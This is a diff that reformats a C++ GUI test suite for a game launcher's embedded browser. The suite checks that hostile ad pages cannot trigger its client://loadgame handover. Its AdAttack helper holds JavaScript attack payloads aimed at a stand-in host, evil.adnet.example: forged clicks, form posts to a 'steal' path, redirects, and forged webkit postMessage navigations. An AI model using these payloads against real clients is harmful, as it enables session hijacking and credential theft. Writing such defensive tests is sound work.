@@ -20,8 +20,12 @@ constexpr const char *kGameHost = "game.lanternfall.example";
 constexpr const char *kEvilHost = "evil.adnet.example";
 const std::string kGameAddress = "http://game.lanternfall.example/tarvessa/play";
 
-bool LauncherVisible() { return !gui::FindWindows("^Tarvessa$").empty(); }
-bool GameVisible() { return !gui::FindWindows("^Tarvo$").empty(); }
+bool LauncherVisible() {
+    return !gui::FindWindows("^Tarvessa$").empty();
+}
+bool GameVisible() {
+    return !gui::FindWindows("^Tarvo$").empty();
+}
 
 std::vector<RecordedRequest> To(const LoopbackServer &server, const std::string &host,
                                 const std::string &path = "") {
@@ -48,7 +52,9 @@ std::string AdAttack(const std::string &which) {
                "click';document.body.appendChild(a);a.click();";
     if (which == "submit")
         return "var f=document.createElement('form');f.method='post';f.action='client://"
-               "loadgame|" + evil + "steal';var i=document.createElement('input');i.name='x';"
+               "loadgame|" +
+               evil +
+               "steal';var i=document.createElement('input');i.name='x';"
                "i.value='1';f.appendChild(i);document.body.appendChild(f);f.submit();";
     if (which == "openmode")
         return "location.href='" + evil + "own?openmode=1';";
@@ -60,9 +66,11 @@ std::string AdAttack(const std::string &which) {
         return "var h=window.webkit&&window.webkit.messageHandlers&&"
                "window.webkit.messageHandlers.tarvessa;new Image().src='/log?frame='+typeof h;"
                "try{h.postMessage(JSON.stringify({kind:'nav',frame:'x',top:true,origin:'',url:"
-               "'client://loadgame|" + evil + "forged'}));}catch(e){}"
-               "try{h.postMessage(JSON.stringify({kind:'nav',url:'client://loadgame|" + evil +
-               "forged'}));}catch(e){}";
+               "'client://loadgame|" +
+               evil +
+               "forged'}));}catch(e){}"
+               "try{h.postMessage(JSON.stringify({kind:'nav',url:'client://loadgame|" +
+               evil + "forged'}));}catch(e){}";
     return "";
 }
 
@@ -70,15 +78,16 @@ std::string AdAttack(const std::string &which) {
 
 TEST(HostilePagesTest, OnlyTheOperatorsOwnPageHandsOverAndItsBodyGoesToTheGameAlone) {
     LoopbackServer server;
-    const std::vector<std::string> attacks = {"click", "submit", "openmode", "fragment", "top",
-                                              "forge"};
+    const std::vector<std::string> attacks = {"click",    "submit", "openmode",
+                                              "fragment", "top",    "forge"};
     server.SetFallback([&](const RecordedRequest &r) {
         if (r.Host == "login.lanternfall.example") {
             // The operator logs in by script: its listener cancels the real submission, and
             // its script hands over a while later with the form.
             std::string page =
                 "<title>login</title><form id=login method=post action='client://loadgame|" +
-                kGameAddress + "'><input name=user value=player1>"
+                kGameAddress +
+                "'><input name=user value=player1>"
                 "<input name=password value=hunter2-secret></form><script>"
                 "var login=document.getElementById('login');"
                 "function cancel(e){e.preventDefault();}login.addEventListener('submit',cancel);"
@@ -109,8 +118,8 @@ TEST(HostilePagesTest, OnlyTheOperatorsOwnPageHandsOverAndItsBodyGoesToTheGameAl
     gui::LauncherProcess launcher(83, server.ProxyUrl());
     auto w = gui::WaitForLauncher();
     ASSERT_TRUE(w) << launcher.Stderr();
-    ASSERT_TRUE(server.WaitFor([&](auto &) { return To(server, "ads.adnet.example").size() >= 7; },
-                               20s));
+    ASSERT_TRUE(
+        server.WaitFor([&](auto &) { return To(server, "ads.adnet.example").size() >= 7; }, 20s));
     // The page's own script and the advertiser's frame look for the program's channel.
     ASSERT_TRUE(server.WaitForPath("/log?top=", 10s));
     ASSERT_TRUE(server.WaitForPath("/log?frame=", 10s));
@@ -154,20 +163,22 @@ TEST(HostilePagesTest, TheOperatorsLoginFrameAndALoginProvidersPopupStillHandOve
                             "width:100%;height:100%;border:0'></iframe>");
             if (r.Host == "passport.lanternfall.example")
                 return Html("<body style='margin:0'><form method=post action='client://"
-                            "loadgame|" + kGameAddress + "'><input type=hidden name=ticket "
+                            "loadgame|" +
+                            kGameAddress +
+                            "'><input type=hidden name=ticket "
                             "value=t-42><button style='width:100%;height:100vh'>go</button>"
                             "</form>");
             if (r.Host == "login.lanternfall.example")
-                return Html(
-                    "<title>login</title><iframe src='http://ads.adnet.example/x' width=1 "
-                    "height=1></iframe><form id=f method=post action='client://loadgame|" +
-                    kGameAddress + "'><input type=hidden name=token id=t></form>"
-                    "<button style='position:fixed;left:0;top:0;width:100%;height:100%' "
-                    "onclick=\"window.open('http://auth.provider.example/authorize','auth',"
-                    "'width=400,height=300')\">log in with provider</button><script>"
-                    "addEventListener('message',function(e){if(e.origin!=='http://auth."
-                    "provider.example')return;document.getElementById('t').value=e.data;"
-                    "document.getElementById('f').submit();});</script>");
+                return Html("<title>login</title><iframe src='http://ads.adnet.example/x' width=1 "
+                            "height=1></iframe><form id=f method=post action='client://loadgame|" +
+                            kGameAddress +
+                            "'><input type=hidden name=token id=t></form>"
+                            "<button style='position:fixed;left:0;top:0;width:100%;height:100%' "
+                            "onclick=\"window.open('http://auth.provider.example/authorize','auth',"
+                            "'width=400,height=300')\">log in with provider</button><script>"
+                            "addEventListener('message',function(e){if(e.origin!=='http://auth."
+                            "provider.example')return;document.getElementById('t').value=e.data;"
+                            "document.getElementById('f').submit();});</script>");
             if (r.Host == "auth.provider.example")
                 return Html("<title>provider</title><script>setTimeout(function(){"
                             "opener.postMessage('tok-7','*');window.close();},500)</script>");
@@ -176,8 +187,8 @@ TEST(HostilePagesTest, TheOperatorsLoginFrameAndALoginProvidersPopupStillHandOve
         gui::LauncherProcess launcher(83, server.ProxyUrl());
         auto w = gui::WaitForLauncher();
         ASSERT_TRUE(w) << launcher.Stderr();
-        ASSERT_TRUE(server.WaitFor([&](auto &) { return !To(server, "ads.adnet.example").empty(); },
-                                   20s));
+        ASSERT_TRUE(
+            server.WaitFor([&](auto &) { return !To(server, "ads.adnet.example").empty(); }, 20s));
         gui::Pump(2000ms);
         gui::ClickAt(w->g.x + 430, w->g.y + 535);
         ASSERT_TRUE(server.WaitFor([&](auto &) { return !To(server, kGameHost).empty(); }, 15s))
